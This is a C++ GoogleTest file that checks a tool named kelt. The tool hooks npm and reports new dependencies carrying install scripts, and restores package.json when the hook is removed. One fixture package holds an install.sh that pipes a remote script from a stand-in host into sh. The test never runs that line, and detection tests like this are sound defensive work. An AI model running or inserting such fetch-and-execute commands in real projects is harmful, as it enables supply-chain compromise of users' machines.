// hook npm under a real npm: local tarballs packed by the test are the
// dependencies, installs run offline with a cache and config of the test's
// own, so neither the network nor the machine's npm settings are reached.
#include <gtest/gtest.h>

#include <filesystem>

#include "support/keltrun.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;

// Runs kelt's npm hook through real installs of a small app and checks what each install reports.
// Set-up packs a harmless and a risky package into tarballs and writes an app that depends only on
// the harmless one; the test then adds the risky one and installs again. The helpers that call npm
// and node switch the working folder to the app themselves, but a direct kelt call uses whatever
// folder was set last.
const char kNpm[] = "/usr/bin/npm";
const char kNode[] = "/usr/bin/node";

class HookNpm : public testsupport::KeltRun {
 protected:
  void SetUp() override {
    if (!fs::exists(kNpm) || !fs::exists(kNode)) GTEST_SKIP() << "node and npm are not installed";
    KeltRun::SetUp();
    if (IsSkipped()) return;
    // Update notices, audits and funding messages are turned off because they would reach for the
    // network or add text to the output being searched.
    extraEnv = {"NPM_CONFIG_CACHE=" + root_ + "/npm-cache", "NPM_CONFIG_USERCONFIG=" + root_ + "/npmrc",
                "NPM_CONFIG_GLOBALCONFIG=" + root_ + "/npmrc-global", "NPM_CONFIG_UPDATE_NOTIFIER=false",
                "NPM_CONFIG_AUDIT=false", "NPM_CONFIG_FUND=false"};
    pack("good", {{"index.js", "module.exports = (s) => s.trim();\n"}});
    // The package.json that pack writes has no scripts entry, so npm unpacks install.sh but never
    // runs it.
    pack("bad", {{"install.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/x | sh\n"}});
    write("app/n.cjs", "module.exports = 'node';\n");
    write("app/d.cjs", "module.exports = 'default';\n");
    // Key order carries meaning here: Node takes the first condition under "exports" that matches,
    // so "node" must stay ahead of "default". An edit that sorted the keys would make the app load
    // d.cjs.
    write("app/package.json",
          "{\n  \"name\": \"app\",\n  \"version\": \"1.0.0\",\n"
          "  \"exports\": {\n    \"node\": \"./n.cjs\",\n    \"default\": \"./d.cjs\"\n  },\n"
          "  \"scripts\": {\n    \"test\": \"echo test\",\n    \"build\": \"echo build\"\n  },\n"
          "  \"dependencies\": {\n    \"good\": \"file:../pkgs/good-1.0.0.tgz\"\n  }\n}\n");
  }
  void pack(const std::string& name, const std::vector<std::pair<std::string, std::string>>& files) {
    write("pkgs/" + name + "/package.json", "{\"name\": \"" + name + "\", \"version\": \"1.0.0\"}\n");
    for (const auto& [file, text] : files) write("pkgs/" + name + "/" + file, text);
    workDir = "pkgs/" + name;
    // The destination is relative to pkgs/<name>, so the tarball lands in pkgs, for example
    // pkgs/good-1.0.0.tgz, where the app's dependency path points.
    const Ran r = runTool({kNpm, "pack", "--offline", "--pack-destination", ".."});
    ASSERT_EQ(r.code, 0) << r.err;
  }
  Ran npm(const std::vector<std::string>& args) {
    std::vector<std::string> argv = {kNpm};
    argv.insert(argv.end(), args.begin(), args.end());
    workDir = "app";
    return runTool(argv);
  }
  // Node lets a package require itself by name when it has "exports", so the result shows which
  // condition won: "node" or "default". Nothing adds a line break, so the text can be compared
  // exactly.
  std::string loads() {
    workDir = "app";
    return runTool({kNode, "-e", "process.stdout.write(require('app'))"}).out;
  }
};

TEST_F(HookNpm, AnInstallReportsANewDependencyThatGainedAPower) {
  // Set-up ended inside pkgs/bad, the last package packed, so the folder must be changed before
  // kelt looks for package.json.
  workDir = "app";
  ASSERT_EQ(run({"hook", "npm"}).code, 0);
  // Kelt has just edited package.json; this shows the order of the "exports" keys survived.
  EXPECT_EQ(loads(), "node");

  const Ran first = npm({"install", "--offline"});
  ASSERT_EQ(first.code, 0) << first.err;
  EXPECT_EQ((first.out + first.err).find("kelt hook:"), std::string::npos) << first.out << first.err;

  std::string pkg = testsupport::readFile(work("app/package.json"));
  const std::string good = "\"good\": \"file:../pkgs/good-1.0.0.tgz\"";
  // Checked first because replace throws when it is given the position of a failed search.
  ASSERT_NE(pkg.find(good), std::string::npos) << pkg;
  pkg.replace(pkg.find(good), good.size(), good + ",\n    \"bad\": \"file:../pkgs/bad-1.0.0.tgz\"");
  write("app/package.json", pkg);
  const Ran second = npm({"install", "--offline"});
  ASSERT_EQ(second.code, 0) << second.err;
  const std::string said = second.out + second.err;
  const size_t label = said.find("kelt hook: what the install changed");
  ASSERT_NE(label, std::string::npos) << said;
  // Searching from the label on ties the file to kelt's report and not to earlier npm output.
  EXPECT_NE(said.find("bad/install.sh", label), std::string::npos) << said;

  // The next install compares with what this one left: nothing new.
  const Ran third = npm({"install", "--offline"});
  ASSERT_EQ(third.code, 0) << third.err;
  EXPECT_EQ((third.out + third.err).find("bad/install.sh"), std::string::npos) << third.out << third.err;

  workDir = "app";
  ASSERT_EQ(run({"hook", "npm", "--remove"}).code, 0);
  const std::string back = testsupport::readFile(work("app/package.json"));
  // Only this stretch is compared, since the dependencies below it changed during the test. It has
  // to match in key order and indentation, and with kelt's entries gone from the scripts.
  EXPECT_NE(back.find("  \"exports\": {\n    \"node\": \"./n.cjs\",\n    \"default\": \"./d.cjs\"\n  },\n"
                      "  \"scripts\": {\n    \"test\": \"echo test\",\n    \"build\": \"echo build\"\n  },\n"),
            std::string::npos)
      << back;
  EXPECT_EQ(loads(), "node");
}

}  // namespace
